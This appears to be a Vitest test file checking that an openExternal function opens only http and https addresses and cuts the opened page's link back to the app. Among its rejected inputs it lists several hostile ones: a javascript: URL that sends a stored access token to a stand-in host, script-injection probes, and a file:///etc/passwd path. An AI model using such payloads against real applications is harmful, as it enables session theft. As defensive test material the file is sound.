import { afterEach, describe, expect, it, vi } from 'vitest'
import { openExternal } from './device'

afterEach(() => vi.restoreAllMocks())

describe('openExternal: only web addresses open', () => {
  it.each([
    ['javascript:', 'javascript:fetch("https://evil.example/?t="+localStorage.access_token)', null],
    ['javascript: in mixed case behind blanks', '  JaVaScRiPt:alert(1)', null],
    ['data:', 'data:text/html,<script>alert(1)</script>', null],
    ['file:', 'file:///etc/passwd', null],
    ['a relative path', '/demo/app/hehe.apk', null],
    ['no address', '', null],
    ['https:', 'https://cdn.example.com/app/hehe-1.1.0.apk', 'https://cdn.example.com/app/hehe-1.1.0.apk'],
    ['http: behind blanks', ' http://example.com/a', 'http://example.com/a'],
  ])('%s', (_, address, opened) => {
    vi.spyOn(console, 'warn').mockImplementation(() => {})
    const win = { opener: window as Window | null } as Window
    const open = vi.spyOn(window, 'open').mockReturnValue(win)
    expect(openExternal(address)).toBe(opened !== null)
    expect(open.mock.calls).toEqual(opened === null ? [] : [[opened, '_blank']])
    // The opened page gets no handle back on the app.
    if (opened !== null) expect(win.opener).toBeNull()
  })
})
